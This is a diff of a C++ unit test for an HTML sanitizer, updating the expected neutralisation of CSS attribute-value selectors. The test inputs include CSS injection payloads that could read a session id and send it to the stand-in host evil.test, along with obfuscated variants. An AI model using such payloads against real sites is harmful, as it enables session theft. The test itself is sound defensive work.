@@ -94,17 +94,17 @@ TEST(HtmlSanitizeHostile, FormSubmissionAttributesRemoved) {
 
 // Selectors that match on attribute values would let a style read the
 // front end's URLs (the session id among them) character by character;
-// overwritten up to their '=', they leave their rule invalid.
+// without their '[' they leave their rule invalid.
 TEST(HtmlSanitizeHostile, AttributeValueSelectorsNeutralised) {
     const Case cases[] = {
         {"<style>img[src^=\"/cgi-bin/x?rssid=a\"]{background:url(http://evil.test/a)}</style>",
-         "<style>imgxxxxx=\"/cgi-bin/x?rssid=a\"]{background:url(http://evil.test/a)}</style>"},
-        {"<style>img[ src *= \"rssid=S\" ]{x:y}</style>", "<style>imgxxxxxxx= \"rssid=S\" ]{x:y}</style>"},
+         "<style>imgxsrc^=\"/cgi-bin/x?rssid=a\"]{background:url(http://evil.test/a)}</style>"},
+        {"<style>img[ src *= \"rssid=S\" ]{x:y}</style>", "<style>imgx src *= \"rssid=S\" ]{x:y}</style>"},
         {"<style>[src$=png],[class~=a],[lang|=en],[data-x=y]{}</style>",
-         "<style>xxxxx=png],xxxxxxx=a],xxxxxx=en],xxxxxxx=y]{}</style>"},
-        {"<style>img[src/**/^=x]{}</style>", "<style>imgxxxxxxxxx=x]{}</style>"},
-        {"<style>img[\\73rc^=x]{}</style>", "<style>imgxxxxxxx=x]{}</style>"},
-        {"<div style=\"color:red;[src^=x]{}\">", "<div style=\"color:red;xxxxx=x]{}\">"},
+         "<style>xsrc$=png],xclass~=a],xlang|=en],xdata-x=y]{}</style>"},
+        {"<style>img[src/**/^=x]{}</style>", "<style>imgxsrc/**/^=x]{}</style>"},
+        {"<style>img\\5b src^=x]{}</style>", "<style>imgxxx src^=x]{}</style>"},
+        {"<div style=\"color:red;[src^=x]{}\">", "<div style=\"color:red;xsrc^=x]{}\">"},
         // selectors on the presence of an attribute stay
         {"<style>a[href]{color:red} td[align] {margin:0}</style>", nullptr},
     };
